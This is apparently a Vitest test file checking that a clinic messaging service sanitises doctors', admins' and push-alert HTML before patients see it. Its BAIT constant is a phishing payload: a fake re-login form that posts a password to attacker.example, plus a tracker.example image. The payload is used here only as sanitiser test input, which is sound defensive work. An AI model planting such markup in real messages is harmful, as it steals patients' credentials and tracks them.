// Doctors' and clinics' markup is stored and sent as the app shows it: no form, field or outside picture
// reaches any client of the service, whichever way the markup came in.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { PushPayload } from '../../protocol';
import { runAdmin } from '../../server/admin/commands';
import { admin, clinicPatient, staffMember, type ConsoleClient } from './clinic-harness';
import { startService, storeEnv, type Service } from './harness';

const BAIT =
  '<p>Please log in again:</p><form action="https://attacker.example/"><input type="password" name="p">' +
  '<button formaction="https://attacker.example/">Log in</button></form>' +
  '<img src="https://tracker.example/p.gif"><a href="https://clinic.example/">our page</a>';
const SHOWN =
  '<p>Please log in again:</p>Log in<a href="https://clinic.example/" target="_blank" rel="noopener noreferrer">our page</a>';

let svc: Service;
let doctor: ConsoleClient;
let patient: Awaited<ReturnType<typeof clinicPatient>>;
beforeAll(async () => {
  svc = await startService();
  doctor = await staffMember(svc, 'markup@tlv-skin.example', 101, 'doctor');
  patient = await clinicPatient(svc, 'markup.patient@example.org', 101);
});
afterAll(() => svc.stop());

const lastMessage = async () => {
  const r = await svc.call('GetMessages', { patientG: patient.id }, patient.token);
  return (r.value as { Message: string }[]).at(-1)!.Message;
};

describe('markup stored and sent', () => {
  it('a console reply is stored, answered and sent to the app sanitised', async () => {
    const r = await doctor.post(`patients/${patient.id}/reply`, { text: BAIT });
    expect(r.status).toBe(200);
    expect((r.body.message as { text: string }).text).toBe(SHOWN);
    expect(await lastMessage()).toBe(SHOWN);
  });

  it.each(['<img src="https://tracker.example/p.gif">', '<form><input></form>', ' <p> </p> '])(
    'a console reply that shows nothing (%s) is refused as empty',
    async (text) => {
      const r = await doctor.post(`patients/${patient.id}/reply`, { text });
      expect(r.status).toBe(400);
      expect(JSON.stringify(r.body)).toMatch(/empty/);
    },
  );

  it("the admin command's reply is stored sanitised", async () => {
    expect(await admin(svc, ['reply', patient.email, 'Dr Desk', BAIT])).toBe(0);
    expect(await lastMessage()).toBe(SHOWN);
  });

  it("a pushed alert's markup is sent sanitised, its plain texts as they were", async () => {
    const sent: PushPayload[] = [];
    const push = {
      publicKey: 'test',
      async send(_regs: unknown[], payload: PushPayload) {
        sent.push(payload);
        return { sent: 0, undeliverable: 0, failed: 0 };
      },
    };
    const payload = {
      title: 'Kestro <b>',
      message: 'Hello',
      alertObject: {
        title: '<b>Note</b><img src="https://t.example/">',
        message: BAIT,
        buttons: [{ text: 'OK' }],
      },
    };
    const code = await runAdmin(['push', patient.email, JSON.stringify(payload)], {
      out: () => {},
      env: storeEnv(svc.dataDir),
      push,
    });
    expect(code).toBe(0);
    expect(sent).toEqual([
      {
        title: 'Kestro <b>',
        message: 'Hello',
        user: patient.id,
        alertObject: { title: '<b>Note</b>', message: SHOWN, buttons: [{ text: 'OK' }] },
      },
    ]);
  });
});
